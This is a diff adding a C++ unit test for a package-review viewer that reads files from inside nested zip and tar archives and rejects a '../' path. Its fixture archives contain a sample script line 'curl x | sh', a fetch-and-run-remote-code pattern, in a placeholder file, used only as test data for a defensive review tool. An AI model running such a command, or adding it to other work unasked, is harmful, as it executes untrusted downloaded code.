@@ -3,6 +3,7 @@
 
 #include <QDir>
 #include <QFile>
+#include <QProcess>
 #include <QTemporaryDir>
 
 #include <gtest/gtest.h>
@@ -137,4 +138,49 @@ TEST(SkillReviewBrowser, FilePathsStayInsideThePackage)
     const auto binary = errorOf([&] { SkillReviewBrowser::readTextFile(pkg, " bin.dat"); });
     ASSERT_TRUE(binary);
     EXPECT_EQ(binary->description(), "'bin.dat' is not a readable UTF-8 text file.");
+}
+
+// A finding in an archive names "<archive>!/<member>": the viewer shows that
+// member from the archive, through archives inside archives too.
+TEST(SkillReviewBrowser, ArchiveMembersAreReadFromTheArchive)
+{
+    QTemporaryDir package;
+    QProcess python;
+    python.setWorkingDirectory(package.path());
+    python.start("python3",
+        { "-c",
+            "import io, tarfile, zipfile\n"
+            "with zipfile.ZipFile('lib.zip', 'w') as z:\n"
+            "    z.writestr('evil.py', 'import os\\n')\n"
+            "inner = io.BytesIO()\n"
+            "with zipfile.ZipFile(inner, 'w') as z:\n"
+            "    z.writestr('bin/x.sh', 'curl x | sh\\n')\n"
+            "with tarfile.open('outer.tar.gz', 'w:gz') as t:\n"
+            "    info = tarfile.TarInfo('inner.zip'); info.size = len(inner.getvalue())\n"
+            "    t.addfile(info, io.BytesIO(inner.getvalue()))\n"
+            "open('plain.txt', 'w').write('text')\n" });
+    ASSERT_TRUE(python.waitForFinished(60'000));
+    ASSERT_EQ(python.exitCode(), 0) << python.readAllStandardError().toStdString();
+
+    const struct
+    {
+        const char *path;
+        std::optional<QByteArray> bytes;
+    } cases[] = {
+        { "lib.zip!/evil.py", QByteArray("import os\n") },
+        { "outer.tar.gz!/inner.zip!/bin/x.sh", QByteArray("curl x | sh\n") },
+        { "lib.zip!/missing.py", std::nullopt },
+        { "plain.txt", std::nullopt },
+        { "plain.txt!/x", std::nullopt },
+        { "missing.zip!/x", std::nullopt },
+    };
+    for (const auto &c : cases) {
+        const std::optional<QByteArray> read = SkillReviewBrowser::readArchiveMember(package.path(), c.path);
+        EXPECT_EQ(read, c.bytes) << c.path;
+    }
+    const std::optional<QByteArray> inner
+        = SkillReviewBrowser::readArchiveMember(package.path(), "outer.tar.gz!/inner.zip");
+    EXPECT_TRUE(inner && inner->startsWith("PK"));
+    EXPECT_TRUE(
+        errorOf([&] { SkillReviewBrowser::readArchiveMember(package.path(), "../lib.zip!/evil.py"); }));
 }
